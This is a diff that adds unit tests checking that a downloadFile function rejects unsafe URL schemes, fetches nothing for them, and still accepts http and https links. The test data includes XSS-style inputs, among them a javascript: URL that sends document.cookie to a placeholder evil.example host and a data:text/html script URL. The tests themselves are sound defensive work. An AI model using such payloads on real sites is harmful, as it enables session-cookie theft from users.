@@ -20,6 +20,34 @@ describe('files', () => {
     await expect(openDocument(path)).rejects.toThrow();
   });
 
+  it.each([
+    ['a script address', 'javascript:fetch("//evil.example/"+document.cookie)'],
+    ['a script address after a blank, in capitals', ' JavaScript:alert(1)'],
+    ['an HTML data document', 'data:text/html,<script>alert(1)</script>'],
+    ['a blob of the app', 'blob:http://app.example/1f2e'],
+    ['a path of the app', '/s1/media/training.webm'],
+    ['an address without its scheme', '//files.example/a.pdf'],
+    ['no address', ''],
+  ])('refuses %s as a failed download, fetching nothing', async (_what, url) => {
+    const fetched: string[] = [];
+    setFetch(async (input) => {
+      fetched.push(String(input));
+      return new Response('<script>alert(1)</script>', { status: 200, headers: { 'content-type': 'text/html' } });
+    }, 'http://app.example/');
+    await expect(downloadFile(url)).rejects.toThrow();
+    expect([fetched, await getSavedFileList()]).toEqual([[], []]);
+  });
+
+  it.each(['http://files.example/a.pdf', 'HTTPS://files.example/规范.pdf?v=1'])('downloads %s', async (url) => {
+    const fetched: string[] = [];
+    setFetch(async (input) => {
+      fetched.push(String(input));
+      return new Response('%PDF', { status: 200 });
+    });
+    expect((await downloadFile(url)).statusCode).toBe(200);
+    expect(fetched).toEqual([url]);
+  });
+
   it('gives a download 60,000 ms before failing it', async () => {
     vi.useFakeTimers();
     setFetch(() => new Promise<Response>(() => {}));
